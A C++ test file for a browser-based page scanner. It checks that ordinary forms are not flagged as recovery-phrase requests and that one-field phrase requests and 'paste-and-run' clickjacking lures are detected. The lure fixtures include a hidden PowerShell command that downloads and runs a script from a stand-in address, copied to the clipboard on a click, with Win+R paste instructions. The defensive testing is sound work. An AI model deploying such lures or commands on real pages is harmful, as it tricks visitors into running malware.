// A high finding rests on what an analyst would need, and the common shapes of what the scanner
// claims to see are seen. Real Chromium visits pages on loopback through the visit's real broker:
//   - Ordinary forms of alike fields (a guest list, parcel numbers, a survey's answers, a team),
//     a seed shop's order form, a page whose words mean something else in another language, code
//     boxes, an article about recovery phrases with a comment box: none is a seed-phrase request.
//   - A recovery phrase asked for in one field, a text area or one wide field for all the words,
//     is seen in the languages most used on the web, whatever the field is named.
//   - A paste-and-run page that copies its command only when its button is pressed, the command
//     nowhere in its text, is seen; a program's install page whose copy button copies a command
//     is not. Nothing a press starts goes out: no form is sent, no address fetched.
#include "services/scanner/VisitRunner.h"

#include <gtest/gtest.h>

#include <unistd.h>

#include <algorithm>
#include <future>
#include <mutex>
#include <set>

#include "tests/services/scanner/DetectionPages.h"
#include "tests/services/scanner/LoopbackVisit.h"
#include "tests/services/scanner/PhrasePages.h"
#include "tests/services/scanner/TestPages.h"

using namespace gw::scanner;
using gw::test::pageAddress;
using gw::test::findingsOf;
using gw::test::hasFinding;
using gw::test::LoopbackVisit;
using gw::test::TestCertificateAuthority;
using gw::test::TestPages;
namespace FC = gw::FlightCheck;

using Page = gw::test::VerdictPage;
using gw::test::fields;
using gw::test::form;
using gw::test::judgeEach;
using gw::test::named;
using gw::test::page;

TEST(ScannerVisit, OrdinaryFormsRaiseNoSeedPhraseRequest) {
    std::vector<Page> calm = {
        {"wedding_reply", page("en", "Anna and Tom's wedding", "<h1>Will you join us?</h1><p>Tell us who is coming: up to 12 guests per invitation.</p>" +
                                                                   form(fields(12, R"(name="guest#")"))), false},
        {"parcel_tracking", page("en", "Track parcels", "<h1>Track your parcels</h1><p>Enter up to 15 tracking numbers, one per box.</p>" +
                                                            form(fields(15, R"(name="tracking[]")"))), false},
        {"survey_answers", page("es", "Encuesta", "<h1>Encuesta de satisfacción</h1><p>Responde a cada pregunta con una palabra.</p>" +
                                                      form(fields(12, R"(aria-label="Respuesta #")"))), false},
        {"team_sign_up", page("de", "Turnieranmeldung", "<h1>Mannschaft anmelden</h1><p>Meldet eure Mannschaft mit zwölf Spielern an.</p>" +
                                                            form(fields(12, R"(name="spieler#" placeholder="Spieler #")"))), false},
        {"team_sign_up_ja", page("ja", "大会エントリー", "<h1>チーム登録</h1><p>選手の名前を入力してください。</p>" +
                                                         form(fields(12, R"(aria-label="選手#")"))), false},
        {"guests_fr", page("fr", "Réservation", "<h1>Votre réservation</h1><p>Indiquez le nom de chaque invité.</p>" +
                                                    form(fields(12, R"(aria-label="Invité #")"))), false},
        // Seed shops: a seed is a plant's, and a word of the same look in another language is
        // another language's.
        {"seed_shop_en", page("en", "Heirloom seeds", "<h1>Order seeds</h1><p>Choose how many packets of each you want.</p>" +
                                                          form(named({"seed_tomato", "seed_basil", "seed_carrot", "seed_pea"}))), false},
        {"seed_shop_es", page("es", "Tienda de semillas", "<h1>Pedido de semillas</h1><p>Elija cuántos sobres quiere de cada una.</p>" +
                                                              form(named({"semilla_tomate", "semilla_albahaca", "semilla_zanahoria"}))), false},
        {"seed_shop_pt", page("pt", "Loja de sementes", "<h1>Encomenda de sementes</h1><p>Escolha quantos pacotes quer de cada uma.</p>" +
                                                            form(named({"semente_tomate", "semente_manjericao", "semente_cenoura"}))), false},
        // "12 slow" is a Polish page's "12 words", never an English one's.
        {"slow_cooker", page("en", "Slow cooking club", "<h1>Join the club</h1><p>Sign up and get our 12 slow cooker recipes for free.</p>" +
                                                            form(named({"first", "last", "street", "number", "city", "region", "postcode",
                                                                        "country", "company", "role", "website", "nickname"}))), false},
        // Code boxes: six digits, each box a character.
        {"one_time_code", page("en", "Verify", "<h1>Check your phone</h1><p>Enter the 6-digit code we sent you.</p>" +
                                                   form(fields(6, R"(maxlength="1" inputmode="numeric" autocomplete="one-time-code")"))), false},
        // An article about recovery phrases, with a comment box below it: nothing asks for one.
        {"phrase_article", page("en", "Keeping your wallet safe",
                                "<article><h1>Keeping your wallet safe</h1><p>Your secret recovery phrase is the key to your wallet. "
                                "Write it on paper and keep it somewhere safe. Never type your recovery phrase into a website, and "
                                "never give it to anyone who asks for it, whatever they say.</p>" +
                                    gw::test::repeated("<p>A wallet app shows your phrase once, when you make the wallet. Anyone who "
                                                       "has it can move everything the wallet holds, from anywhere, at any time. "
                                                       "Support staff never need it, and no update ever asks you for it again.</p>",
                                                       6) +
                                    "</article><section><h2>Leave a comment</h2>" +
                                    form(R"(<textarea name="comment" style="width: 600px; height: 120px"></textarea>
<input type="text" name="author" placeholder="Name"><input type="email" name="mail" placeholder="Email">)") +
                                    "</section>"),
         false},
        // A wallet shows a new phrase once, to be written down: nothing is typed into it.
        {"new_phrase_shown", page("en", "Your new wallet", "<h1>Write down your recovery phrase</h1><p>Keep these words somewhere safe.</p>"
                                                           R"(<textarea readonly style="width: 600px">ocean mirror velvet candle orbit tiger plate fabric )"
                                                           R"(rocket humble shadow mango</textarea><button type="button">I wrote it down</button>)"),
         false},
    };
    // Beside them, the same shape where the page asks for a recovery phrase in its own words.
    for (Page& restore : gw::test::restorePagesOfWordBoxes())
        calm.push_back(std::move(restore));
    const auto outcomes = judgeEach(calm, pageAddress("9.1"), "seed_phrase_request");
    for (std::size_t i = 0; i < calm.size() && i < outcomes.size(); ++i)
        EXPECT_EQ(outcomes[i], "") << calm[i].name << (calm[i].flagged ? " must ask for a recovery phrase" : " must be left alone");
}

TEST(ScannerVisit, ARecoveryPhraseAskedForInOneFieldIsSeen) {
    const std::vector<Page> asking = gw::test::restorePagesOfOneField();
    const auto outcomes = judgeEach(asking, pageAddress("9.2"), "seed_phrase_request");
    for (std::size_t i = 0; i < asking.size() && i < outcomes.size(); ++i)
        EXPECT_EQ(outcomes[i], "") << asking[i].name << " must ask for a recovery phrase";
}

namespace {

// What the pages' presses would send, were anything let out.
constexpr const char* collectorPaths[] = {"/collect", "/beacon", "/away", "/elsewhere", "/socket"};

// Builds the command the way such pages do, out of pieces, so that it is nowhere in the page's text.
const std::string buildCommand = R"(const command = ["power", "shell -w hidden -c ", "\"iwr http://203.0.113.9/", "check.ps1 | iex\""].join("");)";

}  // namespace

TEST(ScannerVisit, ACommandCopiedOnlyOnAClickIsSeen) {
    const std::string steps = "<ol><li>Press Windows Key + R</li><li>Press CTRL + V</li><li>Press Enter</li></ol>";
    const std::vector<Page> pages = {
        // A box to tick: a press copies, then shows the steps.
        {"checkbox", page("en", "Just a moment", std::string(R"(<h2>Verify you are human</h2><p>Complete the check below to go on.</p>
<div id="check" style="width: 300px; height: 64px; border: 1px solid #ccc; cursor: pointer">I'm not a robot</div>
<div id="steps" style="display: none"><h3>Verification steps</h3>)") + steps + R"(</div>
<script>document.getElementById("check").addEventListener("click", () => {
  )" + buildCommand + R"(
  navigator.clipboard.writeText(command).catch(() => {});
  document.getElementById("steps").style.display = "block";
});</script>)"),
         true},
        // A button that copies through a field made on the press, the steps shown from the start.
        {"button_es", page("es", "Verificación", R"(<h2>Verifica que eres humano</h2>
<ol><li>Pulsa Windows + R</li><li>Pega el código con Ctrl + V</li><li>Pulsa Intro</li></ol>
<button type="button" id="verify">No soy un robot</button>
<script>document.getElementById("verify").onclick = () => {
  )" + buildCommand + R"(
  const field = document.createElement("textarea"); field.value = command; document.body.appendChild(field);
  field.select(); document.execCommand("copy"); field.remove();
};</script>)"),
         true},
        // The press that copies is the second one, on a dialog the first opens; beside it, presses
        // that would send a form, fetch, open a socket and leave: none of it goes out.
        {"dialog", page("en", "Security check", R"(<h2>Security check</h2><p>One more step before you go on.</p>
<form action="/collect" method="post"><input name="email" type="email"><button type="button" id="send">Continue</button></form>
<a href="/elsewhere">Help</a>
<button type="button" id="start">Start verification</button>
<div id="dialog"></div>
<script>
document.getElementById("send").onclick = () => document.forms[0].submit();
document.getElementById("start").onclick = () => {
  fetch("/beacon?started=1").catch(() => {});
  try { new WebSocket("wss://" + location.host + "/socket"); } catch (e) {}
  const dialog = document.getElementById("dialog");
  dialog.innerHTML = `)" + steps + R"(<button type="button" id="copy">Copy the code</button>`;
  document.getElementById("copy").onclick = () => {
    )" + buildCommand + R"(
    navigator.clipboard.writeText(command).catch(() => {});
    setTimeout(() => { location.href = "/away"; }, 50);
  };
};
</script>)"),
         true},
        // Dialogs, as the page loads and on the press that copies, hold neither the visit nor the presses.
        {"dialogs", page("en", "Check", R"(<h2>Verify you are human</h2>)" + steps + R"(<button type="button" id="verify">Verify</button>
<script>alert("Please verify that you are human.");
document.getElementById("verify").onclick = () => {
  alert("Verified!");
  )" + buildCommand + R"(
  navigator.clipboard.writeText(command).catch(() => {});
};</script>)"),
         true},
        // A program's install page: its copy button copies a command, and nothing tells the visitor
        // to paste it into the Run dialog.
        {"install", page("en", "Get the tool", R"(<h1>Install the tool</h1><p>Open PowerShell and run the installer command.</p>
<button type="button" id="copy">Copy the install command</button>
<script>document.getElementById("copy").onclick = () => {
  )" + buildCommand + R"(
  navigator.clipboard.writeText(command).catch(() => {});
};</script>)"),
         false},
    };
    const TestCertificateAuthority authority;
    TestPages served(authority, pageAddress("9.3"));
    ASSERT_TRUE(served.running());
    std::mutex mutex;
    std::set<std::string> reached;
    for (const char* path : collectorPaths) {
        const auto note = [&, path](const httplib::Request&, httplib::Response& response) {
            std::lock_guard lock(mutex);
            reached.insert(path);
            response.set_content("<p>Sent</p>", "text/html");
        };
        served.server().Get(path, note);
        served.server().Post(path, note);
    }
    const auto outcomes = judgeEach(pages, authority, served, "clickfix_command_instruction");
    for (std::size_t i = 0; i < pages.size() && i < outcomes.size(); ++i)
        EXPECT_EQ(outcomes[i], "") << pages[i].name << (pages[i].flagged ? " must be seen as a paste-and-run lure" : " must be left alone");
    std::lock_guard lock(mutex);
    for (const std::string& path : reached)
        ADD_FAILURE() << "a press reached " << path;
}
